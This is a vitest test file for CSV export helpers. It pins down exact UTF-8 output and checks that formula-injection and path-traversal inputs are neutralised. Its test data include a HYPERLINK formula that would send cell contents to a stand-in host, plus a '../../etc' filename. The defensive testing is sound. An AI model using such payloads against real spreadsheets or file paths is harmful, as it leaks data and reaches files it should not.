/*
 * Pins the exact text the CSV helpers produce: the bytes of a whole table, the cells that get an
 * apostrophe, and file names made from free text.
 */
import { describe, expect, it } from 'vitest';
import { csvField, csvFileName, toCsv } from './csv';

describe('CSV', () => {
  it('writes a small fixture byte for byte', () => {
    const text = toCsv([
      ['Folio', 'Producto', 'Monto', 'Comentario'],
      ['1', 'Telcel', '100.00', 'Señor "Ñoño", pagó'],
      ['2', 'CFE', '50.50', 'línea\nnueva'],
    ]);
    const bytes = Buffer.from(text, 'utf8');
    expect(bytes.subarray(0, 3)).toEqual(Buffer.from([0xef, 0xbb, 0xbf]));
    expect(bytes.subarray(3).toString('utf8')).toBe(
      'Folio,Producto,Monto,Comentario\r\n' +
        '1,Telcel,100.00,"Señor ""Ñoño"", pagó"\r\n' +
        '2,CFE,50.50,"línea\nnueva"\r\n',
    );
    // "ñ" is two bytes, "ó" two: the text is UTF-8, not Latin-1.
    expect(bytes.includes(Buffer.from([0xc3, 0xb1]))).toBe(true);
  });

  // The apostrophe goes in before the quoting, so in the first row it ends up inside the outer
  // quotes. "-12.50" matches the plain-number pattern and stays as it is; "-1+1" does not.
  it.each([
    [
      'a link formula',
      '=HYPERLINK("http://x.example/?"&A1,"Ver")',
      `"'=HYPERLINK(""http://x.example/?""&A1,""Ver"")"`,
    ],
    ['a plus', '+52 55', "'+52 55"],
    ['a minus that is no number', '-1+1', "'-1+1"],
    ['an at sign', '@SUM(A1)', "'@SUM(A1)"],
    ['a tab', '\tpdv', "'\tpdv"],
    ['a carriage return', '\r=1', `"'\r=1"`],
    ['a negative amount', '-12.50', '-12.50'],
    ['a number', 15, '15'],
    ['an equals sign inside', 'a=b', 'a=b'],
  ])('keeps %s from running as a formula', (_name, value, field) => {
    expect(csvField(value)).toBe(field);
  });

  // In "../../etc" the whole run before the letters becomes one "_", which is then trimmed from
  // the start. An empty part is dropped before joining, so no double "_" is left.
  it.each([
    ['Abarrotes Doña Lupe', '2026-12-20', 'cierre', 'Abarrotes_Dona_Lupe_cierre_2026-12-20.csv'],
    ['../../etc', '2026-12-20', '', 'etc_2026-12-20.csv'],
    ['', '2026-12-20', 'ventas', 'tienda_ventas_2026-12-20.csv'],
  ])('names the file of %j', (shop, day, what, name) => {
    expect(csvFileName(shop, day, what)).toBe(name);
  });
});
